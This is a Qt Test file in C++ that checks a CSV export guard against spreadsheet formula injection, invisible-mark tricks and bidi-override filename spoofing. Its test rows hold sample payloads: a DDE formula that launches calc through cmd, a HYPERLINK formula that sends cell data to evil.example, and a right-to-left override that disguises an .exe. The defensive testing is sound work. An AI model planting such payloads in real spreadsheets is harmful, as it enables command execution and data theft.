/*
 * Checks CSV as it is handed to a spreadsheet: single text fields through CsvField::text, and
 * whole documents through CsvDocument::guarded. Most tests are tables: Qt Test runs a function
 * ending in _data first, then its namesake once per row. The document rows also parse the expected
 * text back with CsvDocument::records, so a misplaced quote shows up as wrong cells. Two other
 * tests check properties instead of exact text: records and cells keep their layout, and no cell
 * starts with a formula character once its leading invisible marks are passed over.
 */
#include "Platform/CsvDocument.h"
#include "Platform/CsvField.h"

#include <QtTest>

using namespace Qt::StringLiterals;

// What every CSV export writes for a text field: RFC 4180 quoting, and a formula start turned
// into text. The expected fields read back, by RFC 4180, as the text with an apostrophe in front
// wherever a spreadsheet would otherwise run it.
class tst_CsvField : public QObject
{
    Q_OBJECT

private slots:
    // The expected column is the raw field as it stands in the file, outer and doubled quotes
    // included. In these rows a field that gains an apostrophe is also quoted, even with no comma
    // in it: =1+1 comes out as "'=1+1". Folding a break to a space does not by itself call for
    // quotes.
    void text_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("field");

        QTest::newRow("plain") << u"SPY"_s << u"SPY"_s;
        QTest::newRow("empty") << QString() << QString();
        QTest::newRow("comma") << u"SPY,X"_s << u"\"SPY,X\""_s;
        QTest::newRow("quote doubled") << u"say \"hi\""_s << u"\"say \"\"hi\"\"\""_s;
        // A cell holds one line: a line break or a tab inside it becomes a space.
        QTest::newRow("line feed") << u"a\nb"_s << u"a b"_s;
        QTest::newRow("carriage return inside") << u"a\rb"_s << u"a b"_s;
        // The pair counts as one break and gives one space. Replacing each character on its own
        // would give two.
        QTest::newRow("CR LF inside") << u"a\r\nb"_s << u"a b"_s;
        QTest::newRow("tab inside") << u"a\tb"_s << u"a b"_s;
        QTest::newRow("equals sign") << u"=1+1"_s << u"\"'=1+1\""_s;
        // A bare number is no exception here: +1 gets the apostrophe because text() takes its
        // value as text. The document guard below does let plain numbers through, so the two paths
        // cannot simply share one rule.
        QTest::newRow("plus sign") << u"+1"_s << u"\"'+1\""_s;
        QTest::newRow("minus sign") << u"-SPY"_s << u"\"'-SPY\""_s;
        QTest::newRow("at sign") << u"@SUM(A1)"_s << u"\"'@SUM(A1)\""_s;
        // A break or a tab in front is a blank like any other once folded.
        QTest::newRow("leading tab") << u"\t=cmd"_s << u"\"' =cmd\""_s;
        QTest::newRow("leading carriage return") << u"\r=1+1"_s << u"\"' =1+1\""_s;
        QTest::newRow("leading CR LF") << u"\r\n=1+1"_s << u"\"' =1+1\""_s;
        // Blanks are folded, not trimmed: both tabs survive as spaces. The apostrophe goes before
        // the first of them, so it is the cell's first character.
        QTest::newRow("a tab on each side of a formula") << u"\t=1+1\t"_s << u"\"' =1+1 \""_s;
        QTest::newRow("formula with a quote")
            << u"=HYPERLINK(\"x\")"_s << u"\"'=HYPERLINK(\"\"x\"\")\""_s;
        QTest::newRow("formula with a comma") << u"=A,B"_s << u"\"'=A,B\""_s;
        QTest::newRow("sign inside kept") << u"a-b"_s << u"a-b"_s;
        // A spreadsheet trims blanks before a cell's first character and runs what follows.
        QTest::newRow("a space before a formula") << u" =1+1"_s << u"\"' =1+1\""_s;
        // Blanks outside ASCII count as blanks before a formula too. This one is kept as it is
        // behind the apostrophe, while the line and paragraph separators below are folded to an
        // ordinary space.
        QTest::newRow("a no-break space before a formula")
            << u"\u00A0=1+1"_s << u"\"'\u00A0=1+1\""_s;
        QTest::newRow("an ideographic space before a formula")
            << u"\u3000=1+1"_s << u"\"'\u3000=1+1\""_s;
        QTest::newRow("a line separator before a formula") << u"\u2028=1+1"_s << u"\"' =1+1\""_s;
        // Both treatments in one value: U+2029 becomes a space, U+2003 stays, and the apostrophe
        // stands ahead of both.
        QTest::newRow("a paragraph separator and an em space before a plus")
            << u"\u2029\u2003+1"_s << u"\"' \u2003+1\""_s;
        QTest::newRow("a line feed before a formula") << u"\n=1+1"_s << u"\"' =1+1\""_s;
        // Blanks and marks can alternate. A scan that skipped the blanks once and then the marks
        // once would stop at the second space and miss the equals sign.
        QTest::newRow("a blank and a mark before a formula")
            << u" \u200B =1"_s << u"\"' \u200B =1\""_s;
        QTest::newRow("blanks alone") << u"  "_s << u"  "_s;
        // Where the comma is the decimal mark, ";" splits cells, outside the field's quotes.
        QTest::newRow("a semicolon before a formula") << u"x;=1+1"_s << u"\"x;'=1+1\""_s;
        QTest::newRow("a semicolon and a space before a formula")
            << u"x; =1+1"_s << u"\"x;' =1+1\""_s;
        QTest::newRow("a semicolon and a no-break space before an at sign")
            << u"x;\u00A0@SUM(A1)"_s << u"\"x;'\u00A0@SUM(A1)\""_s;
        // The start of the field and the piece after each semicolon are judged separately: =a and
        // =b get an apostrophe, c does not. A single one in front would not cover the second piece
        // where the semicolon splits cells.
        QTest::newRow("every semicolon before a formula") << u"=a;=b;c"_s << u"\"'=a;'=b;c\""_s;
        // A comma inside the value counts as a separator as well, although the quotes already hold
        // the field together.
        QTest::newRow("a comma before a minus") << u"x,-1"_s << u"\"x,'-1\""_s;
        // Once the tab is a space, the equals sign stands in the middle of the only piece, so
        // neither an apostrophe nor quotes are added.
        QTest::newRow("a tab before a formula is a space, no separator") << u"x\t=1"_s << u"x =1"_s;
        QTest::newRow("a semicolon before text") << u"a;b"_s << u"a;b"_s;
        // Nothing follows the last semicolon, so the look past a separator has to cope with the
        // end of the text.
        QTest::newRow("a semicolon at the end") << u"a;"_s << u"a;"_s;
        // Control characters never reach the file; direction controls reorder only the cell.
        QTest::newRow("NULs dropped") << u"a\u0000b\u0000"_s << u"ab"_s;
        // Dropping the NUL makes the equals sign the first character written, so the decision has
        // to fit the text as it goes out, not as it came in.
        QTest::newRow("a NUL before a formula") << u"\u0000=1"_s << u"\"'=1\""_s;
        QTest::newRow("bell, escape, delete and a C1 control dropped")
            << u"a\u0007\u001B\u007F\u009Bb"_s << u"ab"_s;
        // U+0085 is a line break among the C1 controls, so it is folded like a line feed and not
        // dropped like U+009B above.
        QTest::newRow("next-line control becomes a space") << u"a\u0085b"_s << u"a b"_s;
        // U+202E opens a right-to-left override. The text is wrapped in an isolate, U+2068 to
        // U+2069, and U+202C closes the override just before the isolate ends, so its effect stops
        // at the edge of the cell.
        QTest::newRow("an override closed and set apart")
            << u"report\u202Egnp.exe"_s << u"\u2068report\u202Egnp.exe\u202C\u2069"_s;
        // The first U+2069 closes the isolate that U+2067 opened in the value, the second closes
        // the one put around the cell. With only one, the outer isolate would stay open.
        QTest::newRow("an isolate left open is closed")
            << u"a\u2067b"_s << u"\u2068a\u2067b\u2069\u2069"_s;
        // An apostrophe starts no formula, so none is added in front of it. Guarding an already
        // guarded document relies on this.
        QTest::newRow("apostrophe of its own kept") << u"'quoted"_s << u"'quoted"_s;
        // A program that drops invisible marks would see the formula behind them.
        QTest::newRow("byte-order mark before a formula")
            << u"\uFEFF=1+1"_s << u"\"'\uFEFF=1+1\""_s;
        QTest::newRow("two byte-order marks before a formula")
            << u"\uFEFF\uFEFF=1+1"_s << u"\"'\uFEFF\uFEFF=1+1\""_s;
        QTest::newRow("zero-width space before a formula")
            << u"\u200B=cmd|' /C calc'!A0"_s << u"\"'\u200B=cmd|' /C calc'!A0\""_s;
        QTest::newRow("zero-width joiner and non-joiner before a plus")
            << u"\u200D\u200C+1"_s << u"\"'\u200D\u200C+1\""_s;
        QTest::newRow("word joiner before an at sign")
            << u"\u2060@SUM(A1)"_s << u"\"'\u2060@SUM(A1)\""_s;
        // A direction mark brings the isolate too, though it opens nothing that needs closing. The
        // apostrophe goes outside U+2068 and so remains the first character of the cell.
        QTest::newRow("direction mark before a minus")
            << u"\u200E-2"_s << u"\"'\u2068\u200E-2\u2069\""_s;
        // U+E0001 takes two UTF-16 units in a QString, so marks have to be recognised by code
        // point. Looked at unit by unit, it is only a pair of surrogates.
        QTest::newRow("tag character beyond the first plane before a formula")
            << u"\U000E0001=1"_s << u"\"'\U000E0001=1\""_s;
        QTest::newRow("a mark before plain text is kept as it is")
            << u"\u200BSPY"_s << u"\u200BSPY"_s;
        // Marks are looked through only at the start of a piece. Here the letter comes first, so
        // the equals sign is ordinary text.
        QTest::newRow("a mark inside is no formula") << u"a\u200B=1"_s << u"a\u200B=1"_s;
        QTest::newRow("marks alone") << u"\uFEFF\u200B"_s << u"\uFEFF\u200B"_s;
    }

    void text()
    {
        QFETCH(QString, value);
        QFETCH(QString, field);
        QCOMPARE(CsvField::text(value), field);
    }

    // A file someone else wrote, read by RFC 4180 and written again through the guard.
    void guardedDocument_data()
    {
        QTest::addColumn<QString>("written");
        QTest::addColumn<QString>("guarded");
        // The cells a reader gets from the guarded text, one inner list per record, with the
        // quoting undone but the added apostrophes still there.
        QTest::addColumn<QList<QStringList>>("readBack");

        // A cell that is wholly a number passes untouched, sign and exponent included, so a
        // spreadsheet can still calculate with it.
        QTest::newRow("numbers and plain texts unchanged")
            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
            << QList<QStringList>{{u"id"_s, u"value"_s, u"rate"_s},
                                  {u"checkpoint"_s, u"-1.250000"_s, u"+1.5e-3"_s}};
        // The exception for numbers covers one number and no more: -2+3 is an expression and a
        // lone minus is no number, so both are guarded.
        QTest::newRow("a sum of numbers is a formula") << u"-2+3,-\n"_s << u"\"'-2+3\",\"'-\"\n"_s
                                                       << QList<QStringList>{{u"'-2+3"_s, u"'-"_s}};
        QTest::newRow("a quoted formula with a semicolon")
            << u"step,\"=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
            << u"step,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
            << QList<QStringList>{
                   {u"step"_s, u"'=HYPERLINK(\"http://evil.example/?x=\"&A1;\"click\")"_s}};
        QTest::newRow("an unquoted command formula")
            << u"@SUM(1+1)*cmd|' /C calc'!A0,2\r\n"_s << u"\"'@SUM(1+1)*cmd|' /C calc'!A0\",2\r\n"_s
            << QList<QStringList>{{u"'@SUM(1+1)*cmd|' /C calc'!A0"_s, u"2"_s}};
        QTest::newRow("commas stay in the quoted field, a line break in it becomes a space")
            << u"\"a,b\",\"line\nbreak\"\n"_s << u"\"a,b\",line break\n"_s
            << QList<QStringList>{{u"a,b"_s, u"line break"_s}};
        QTest::newRow("no final line break, an empty field")
            << u"a,,=1"_s << u"a,,\"'=1\""_s << QList<QStringList>{{u"a"_s, QString(), u"'=1"_s}};
        QTest::newRow("a quote inside an unquoted field is text")
            << u"5\" pipe,x\n"_s << u"\"5\"\" pipe\",x\n"_s
            << QList<QStringList>{{u"5\" pipe"_s, u"x"_s}};
        // Empty text holds no records at all, whereas an empty line between two records counts as
        // a record with one cell, as a shape row below expects.
        QTest::newRow("empty") << QString() << QString() << QList<QStringList>{};
        // The line break belongs to the cell and is enough to make it more than a bare number, so
        // the minus sign is guarded. The break itself becomes the trailing space.
        QTest::newRow("a number with a line break in its quotes is text")
            << u"\"-1\n\",\"=2+3\"\n"_s << u"\"'-1 \",\"'=2+3\"\n"_s
            << QList<QStringList>{{u"'-1 "_s, u"'=2+3"_s}};
        // This cell is no bare number either, but it begins with a digit and needs no apostrophe.
        // With the break folded to a space, it needs no quotes.
        QTest::newRow("a number with CR LF in its quotes, records ended by CR LF")
            << u"\"12\r\n\",x\r\ny,3\r\n"_s << u"12 ,x\r\ny,3\r\n"_s
            << QList<QStringList>{{u"12 "_s, u"x"_s}, {u"y"_s, u"3"_s}};
        QTest::newRow("records ended as the first record ends, not as a quoted cell breaks")
            << u"\"a\nb\",1\r\nc,2\r\n"_s << u"a b,1\r\nc,2\r\n"_s
            << QList<QStringList>{{u"a b"_s, u"1"_s}, {u"c"_s, u"2"_s}};
        // The quote never closes, so the final line feed is part of the cell. It becomes a
        // trailing space, and the output ends without a line break.
        QTest::newRow("a line break inside an unclosed quote ends no record")
            << u"x,\"open\n"_s << u"x,open "_s << QList<QStringList>{{u"x"_s, u"open "_s}};
        // The text as the decoder hands it: it drops one byte-order mark, the others remain.
        QTest::newRow("a byte-order mark left before a formula")
            << u"\uFEFF=1+1,=2+3\n"_s << u"\"'=1+1\",\"'=2+3\"\n"_s
            << QList<QStringList>{{u"'=1+1"_s, u"'=2+3"_s}};
        QTest::newRow("two byte-order marks left before a formula")
            << u"\uFEFF\uFEFF=1+1,=2+3\n"_s << u"\"'=1+1\",\"'=2+3\"\n"_s
            << QList<QStringList>{{u"'=1+1"_s, u"'=2+3"_s}};
        // Left in place, the marks would keep the quote from being the cell's first character, and
        // it would be read as text like the one in the pipe row above. Dropping them lets it open
        // a quoted cell.
        QTest::newRow("marks before a quoted formula in the first cell")
            << u"\u200B\u2060\uFEFF\"=HYPERLINK(\"\"x\"\")\",2\r\n"_s
            << u"\"'=HYPERLINK(\"\"x\"\")\",2\r\n"_s
            << QList<QStringList>{{u"'=HYPERLINK(\"x\")"_s, u"2"_s}};
        QTest::newRow("a mark before a plain first cell is dropped")
            << u"\uFEFFid,value\nx,1\n"_s << u"id,value\nx,1\n"_s
            << QList<QStringList>{{u"id"_s, u"value"_s}, {u"x"_s, u"1"_s}};
        // Only marks at the very start of the document are dropped. Here the mark stays, behind
        // the apostrophe.
        QTest::newRow("a mark before a later cell's formula")
            << u"a,\u200B=1+1\n"_s << u"a,\"'\u200B=1+1\"\n"_s
            << QList<QStringList>{{u"a"_s, u"'\u200B=1+1"_s}};
        QTest::newRow("a byte-order mark before a later record's formula")
            << u"a\n\uFEFF@SUM(1)\n"_s << u"a\n\"'\uFEFF@SUM(1)\"\n"_s
            << QList<QStringList>{{u"a"_s}, {u"'\uFEFF@SUM(1)"_s}};
        QTest::newRow("blanks and a semicolon before formulas")
            << u" =1+1,x;=1+1,\u00A0=1+1,\u3000-2\r\n"_s
            << u"\"' =1+1\",\"x;'=1+1\",\"'\u00A0=1+1\",\"'\u3000-2\"\r\n"_s
            << QList<QStringList>{{u"' =1+1"_s, u"x;'=1+1"_s, u"'\u00A0=1+1"_s, u"'\u3000-2"_s}};
        QTest::newRow("a NUL and an override in a service's cell")
            << u"gnp\u0000,\u202Eexe\n"_s << u"gnp,\u2068\u202Eexe\u202C\u2069\n"_s
            << QList<QStringList>{{u"gnp"_s, u"\u2068\u202Eexe\u202C\u2069"_s}};
        QTest::newRow("a mark before a number makes it text")
            << u"x,\u200B-1.5\n"_s << u"x,\"'\u200B-1.5\"\n"_s
            << QList<QStringList>{{u"x"_s, u"'\u200B-1.5"_s}};
    }

    void guardedDocument()
    {
        QFETCH(QString, written);
        QFETCH(QString, guarded);
        QFETCH(QList<QStringList>, readBack);
        QCOMPARE(CsvDocument::guarded(written), guarded);
        // Parses the row's expected text, which the line above has just shown equal to the real
        // output.
        QCOMPARE(CsvDocument::records(guarded), readBack);
        // Guarding twice reads back the same cells: no second apostrophe.
        QCOMPARE(CsvDocument::records(CsvDocument::guarded(guarded)), readBack);
    }

    // Whatever a service's cells hold, the guarded file has the records and cells of the file it
    // guards, each cell as it was but for the guard's apostrophes and its line breaks and tabs,
    // a space each. The shape of each text
    // is counted by hand, not by the reader under test.
    void guardKeepsTheShape_data()
    {
        QTest::addColumn<QString>("written");
        QTest::addColumn<QList<int>>("cellsPerRecord");

        QTest::newRow("a number and a line break in one quoted cell")
            << u"\"-1\n\",\"=2+3\"\nstep,4\n"_s << QList<int>{2, 2};
        QTest::newRow("CR LF inside quotes and between records")
            << u"id,value\r\n\"7\r\n\",\"a\r\nb\"\r\nlast,\"\"\r\n"_s << QList<int>{2, 2, 2};
        QTest::newRow("quotes, commas and a formula in one cell")
            << u"\"=HYPERLINK(\"\"x\"\"),\n+1\",2,3\n"_s << QList<int>{3};
        QTest::newRow("a cell that is only a line break")
            << u"a,\"\n\",b\nc,d,e"_s << QList<int>{3, 3};
        // The empty line is a record with one empty cell, hence 2, 1, 2. A guard that dropped it
        // would shift the records after it.
        QTest::newRow("an empty record between two") << u"a,b\n\nc,d\n"_s << QList<int>{2, 1, 2};
        QTest::newRow("numbers followed by blanks and breaks")
            << u"\"5 \",\"6\t\",\"7\r\",\"8\n\"\n"_s << QList<int>{4};
    }

    // A service's CSV as its bytes arrive, decoded as the console decodes it (the decoder drops
    // one byte-order mark) and guarded: the bytes a spreadsheet opens.
    void guardedServiceBytes_data()
    {
        QTest::addColumn<QByteArray>("service");
        QTest::addColumn<QByteArray>("written");

        // The UTF-8 form of U+FEFF. The expected bytes begin without it however many came in,
        // since the decoder takes the first and the guard drops the rest.
        const QByteArray mark = QByteArrayLiteral("\xEF\xBB\xBF");
        QTest::newRow("one byte-order mark")
            << mark + "=1+1,=2+3" << QByteArray("\"'=1+1\",\"'=2+3\"");
        QTest::newRow("two byte-order marks")
            << mark + mark + "=1+1,=2+3" << QByteArray("\"'=1+1\",\"'=2+3\"");
        QTest::newRow("three byte-order marks") << mark + mark + mark + "=1+1,=2+3\r\n"
                                                << QByteArray("\"'=1+1\",\"'=2+3\"\r\n");
        QTest::newRow("a byte-order mark, then a zero-width space")
            << mark + "\xE2\x80\x8B@SUM(A1),2" << QByteArray("\"'@SUM(A1)\",2");
    }

    void guardedServiceBytes()
    {
        QFETCH(QByteArray, service);
        QFETCH(QByteArray, written);
        QStringDecoder utf8(QStringDecoder::Utf8);
        // QStringDecoder decodes when its result is converted to a QString, so hasError() has
        // something to report only after this line.
        const QString text = utf8(service);
        QVERIFY(!utf8.hasError());
        QCOMPARE(CsvDocument::guarded(text).toUtf8(), written);
    }

    // Whatever a service puts in front of a cell, no cell of the guarded file begins a formula
    // for a spreadsheet, one that drops invisible marks included: its first visible character is
    // never one that starts a formula.
    void noCellBeginsAFormula()
    {
        const QStringList marks{u""_s,       u"\uFEFF"_s,       u"\uFEFF\uFEFF"_s, u"\u200B"_s,
                                u"\u200C"_s, u"\u200D\u2060"_s, u"\u00AD"_s,       u"\u034F"_s};
        const QStringList cells{u"=1+1"_s,     u"+1-1"_s,        u"-A1"_s,
                                u"@SUM(A1)"_s, u"\t=1"_s,        u"\r=1"_s,
                                u"\"=1+1\""_s, u"\"x\"\"=1\""_s, u"=HYPERLINK(x)"_s};
        for (const QString& before : marks)
            for (const QString& cell : cells) {
                // Puts the cell first in the document, later in the same record, and first in a
                // later record. Leading marks are dropped in the first place and kept in the other
                // two.
                const QString written =
                    before + cell + u',' + before + cell + u'\n' + before + cell + u'\n';
                const QString guarded = CsvDocument::guarded(written);
                for (const QStringList& record : CsvDocument::records(guarded))
                    for (const QString& field : record) {
                        const QStringView visible =
                            QStringView(field).sliced(CsvField::leadingInvisibleMarks(field));
                        QVERIFY2(visible.isEmpty() || !u"=+-@\t\r"_s.contains(visible.front()),
                                 qPrintable(u"%1 written as %2"_s.arg(written, guarded)));
                    }
            }
    }

    // Reads the document before and after guarding and compares first the layout, then each cell.
    void guardKeepsTheShape()
    {
        QFETCH(QString, written);
        QFETCH(QList<int>, cellsPerRecord);
        const QList<QStringList> before = CsvDocument::records(written);
        const QList<QStringList> after = CsvDocument::records(CsvDocument::guarded(written));
        const auto shape = [](const QList<QStringList>& records) {
            QList<int> cells;
            for (const QStringList& record : records)
                cells.append(record.size());
            return cells;
        };
        // Holding the original against the hand count first catches a reader that miscounts the
        // same way both times. It also makes the indexing of both lists by r and c below valid, as
        // a failed comparison returns.
        QCOMPARE(shape(before), cellsPerRecord);
        QCOMPARE(shape(after), cellsPerRecord);
        // The cell as it was, but for the guard's apostrophes (in front, or after a separator).
        const auto withoutAddedApostrophes = [](const QString& guarded, const QString& original) {
            QString kept;
            for (qsizetype g = 0, o = 0; g < guarded.size(); ++g) {
                // Walks both texts together. For '-1 against -1, the apostrophe matches nothing
                // and is skipped, then the rest matches. An apostrophe of the original's own
                // matches and is kept, and any other added character is kept too, so the
                // comparison fails on it.
                if (o < original.size() && guarded[g] == original[o])
                    kept += original[o++];
                else if (guarded[g] != u'\'')
                    kept += guarded[g];
            }
            return kept;
        };
        const auto folded = [](QString cell) {
            // The pair goes first so that it gives one space: 7 with CR LF becomes 7 and a single
            // blank. The loop below alone would give two.
            cell.replace(u"\r\n"_s, u" "_s);
            for (const QChar blank : {u'\r', u'\n', u'\t'})
                cell.replace(blank, u' ');
            return cell;
        };
        for (qsizetype r = 0; r < before.size(); ++r)
            for (qsizetype c = 0; c < before[r].size(); ++c) {
                const QString expected = folded(before[r][c]);
                QVERIFY2(withoutAddedApostrophes(after[r][c], expected) == expected,
                         qPrintable(u"record %1, cell %2: %3 became %4"_s.arg(r).arg(c).arg(
                             before[r][c], after[r][c])));
            }
    }
};

QTEST_GUILESS_MAIN(tst_CsvField)
#include "tst_CsvField.moc"
